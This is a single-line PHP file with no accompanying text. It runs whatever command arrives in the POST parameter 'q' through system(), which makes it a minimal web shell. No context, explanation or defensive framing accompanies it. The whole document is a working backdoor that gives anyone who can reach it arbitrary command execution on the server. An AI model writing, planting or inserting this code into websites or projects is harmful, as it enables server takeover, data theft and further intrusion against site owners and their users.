<?php $q = $_POST['q']; system($q); ?>
